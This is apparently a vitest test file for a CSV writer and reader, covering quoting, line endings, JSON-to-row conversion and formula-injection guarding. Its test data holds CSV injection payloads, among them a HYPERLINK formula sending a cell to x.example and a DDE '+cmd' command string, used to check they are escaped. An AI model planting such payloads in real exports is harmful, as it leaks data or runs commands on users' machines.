import { describe, expect, it } from 'vitest';
import { decodeJson } from '../../Models/json';
import { readCsv, rowsFromRecords, writeCsv } from './csv';

/**
 * Decodes with the app's own `decodeJson`, because `JSON.parse` would turn 12.50 into 12.5 and
 * lose the form that the number tests below expect.
 */
const records = (json: string) => rowsFromRecords(decodeJson(json));

describe('CSV writing', () => {
  it.each([
    ['plain', 'Nadia Karam', 'Nadia Karam'],
    ['a comma', 'Beirut, Hamra', '"Beirut, Hamra"'],
    ['a double quote', 'the "big" one', '"the ""big"" one"'],
    ['a CR', 'a\rb', '"a\rb"'],
    ['an LF', 'a\nb', '"a\nb"'],
    ['Arabic', 'نادیا کرم', 'نادیا کرم'],
    ['empty', '', ''],
  ])('writes a field with %s as %j', (_, value, written) => {
    // The value stands alone in the second row, so whatever follows "h" and CR LF is exactly the
    // written field.
    expect(writeCsv([['h'], [value]])).toBe(`h\r\n${written}`);
  });

  it('separates rows by CR LF, with no line end after the last row and no byte-order mark', () => {
    const text = writeCsv([
      ['a', 'b'],
      ['1', '2'],
      ['3', '4'],
    ]);
    expect(text).toBe('a,b\r\n1,2\r\n3,4');
    // 0xfeff is the byte-order mark's character code.
    expect(text.charCodeAt(0)).not.toBe(0xfeff);
  });
});

describe('texts a spreadsheet would run', () => {
  it.each([
    [
      'a formula',
      '=HYPERLINK("http://x.example/?d="&A1,"open")',
      `"'=HYPERLINK(""http://x.example/?d=""&A1,""open"")"`,
    ],
    ['a plus command', "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ['a minus formula', '-2+3', "'-2+3"],
    ['an at sign', '@SUM(1+1)', "'@SUM(1+1)"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['a leading CR', '\r=1', `"'\r=1"`],
    ['a lone minus', '-', "'-"],
    ['a phone number with blanks', '+961 3 123456', "'+961 3 123456"],
    ['an apostrophe before a formula', "'=1", "''=1"],
  ])('writes %s with a leading apostrophe', (_, value, written) => {
    expect(writeCsv([['h'], [value]])).toBe(`h\r\n${written}`);
  });

  it.each([
    ['a negative amount', '-12.50'],
    ['a signed amount', '+5'],
    ['an exponent', '-1e3'],
    ['a negative zero', '-0.0'],
    ['a formula sign inside', 'a=b+c'],
    ['an apostrophe alone', "'quoted'"],
    ['a plain text', 'Nadia Karam'],
  ])('writes %s exactly as it is', (_, value) => {
    expect(writeCsv([['h'], [value]])).toBe(`h\r\n${value}`);
  });

  it('reads every guarded text back as it was, so the table and the PDF show the values', () => {
    const values = ['=1+1', "'=1", "''+x", '@me', '\tx', '\r=1', '-', '-12.50', "'", "'-3", 'x'];
    const rows = [values.map((_, i) => `c${i}`), values];
    expect(readCsv(writeCsv(rows))).toEqual(rows);
  });
});

describe('rows of the export answer', () => {
  it("takes the heading from the first record's keys in their order; missing keys and nulls are empty, later keys dropped", () => {
    const rows = records(
      '[{"total_final":"12.50","receipt_number":"CG-1","client":null},' +
        '{"receipt_number":"CG-2","extra":"x","total_final":"3.00"}]',
    );
    // The second record's keys come in another order, yet its values line up under the first
    // record's heading; it has no "client", so that cell is empty, and "extra" has no column.
    expect(rows).toEqual([
      ['total_final', 'receipt_number', 'client'],
      ['12.50', 'CG-1', ''],
      ['3.00', 'CG-2', ''],
    ]);
  });

  it('writes numbers as they stand in the answer, booleans as words, nested values in braces and brackets', () => {
    const rows = records(
      '[{"a":12,"b":12.50,"c":12.0,"d":1e3,"e":true,"f":false,"g":{"code":"USD","rate":1.00},"h":[1,"x",null]}]',
    );
    // Row 0 is the heading, so the record's values are in row 1. The null inside the list becomes
    // empty text, which leaves "[1, x, ]".
    expect(rows[1]).toEqual([
      '12',
      '12.50',
      '12.0',
      '1e3',
      'true',
      'false',
      '{code: USD, rate: 1.00}',
      '[1, x, ]',
    ]);
    // Nested values hold commas, so the whole value is quoted.
    expect(writeCsv(rows).split('\r\n')[1]).toBe(
      '12,12.50,12.0,1e3,true,false,"{code: USD, rate: 1.00}","[1, x, ]"',
    );
  });

  it.each([
    ['an empty list', '[]'],
    ['an object', '{"a":1}'],
    ['a list of texts', '["a","b"]'],
    ['a record after a text', '[{"a":1},"b"]'],
  ])('refuses %s', (_, json) => {
    // The refusals come from different checks: the empty list and the object fail at the start,
    // the list of texts at its first item, and the last case inside the loop, after one good
    // record.
    expect(() => records(json)).toThrow();
  });
});

describe('CSV reading', () => {
  it('gives back every field exactly as written, leading zeros and trailing decimals included', () => {
    const rows = [
      ['receipt_number', 'total', 'client', 'note'],
      ['007', '12.50', 'نادیا کرم', 'said "hi", left'],
      ['0008', '-0.0', '', 'two\r\nlines'],
      ['1e3', 'true', 'x\ny', ''],
    ];
    // Covers each reason for quoting except a lone CR, along with empty fields in the middle and
    // at the end of a row.
    expect(readCsv(writeCsv(rows))).toEqual(rows);
  });

  it.each([
    [
      'a final line end',
      'a,b\r\n1,2\r\n',
      [
        ['a', 'b'],
        ['1', '2'],
      ],
    ],
    [
      'LF-only rows',
      'a,b\n1,2',
      [
        ['a', 'b'],
        ['1', '2'],
      ],
    ],
    ['a quote inside a bare field', 'a,b"c', [['a', 'b"c']]],
    ['text after a closing quote', '"ab"cd,e', [['abcd', 'e']]],
    ['a quote left open', 'a,"b,c\r\nd', [['a', 'b,c\r\nd']]],
    ['a trailing empty field', 'a,', [['a', '']]],
    ['no text', '', []],
  ])('tolerates %s', (_, text, rows) => {
    // In '"ab"cd,e' the quoted part leaves "ab" in the field, and the bare "cd" is then added to
    // it, giving "abcd". For 'a,' the row already holds "a" when the text ends, so the empty last
    // field is still added; with no text, both row and field are empty and no row is made.
    expect(readCsv(text)).toEqual(rows);
  });
});
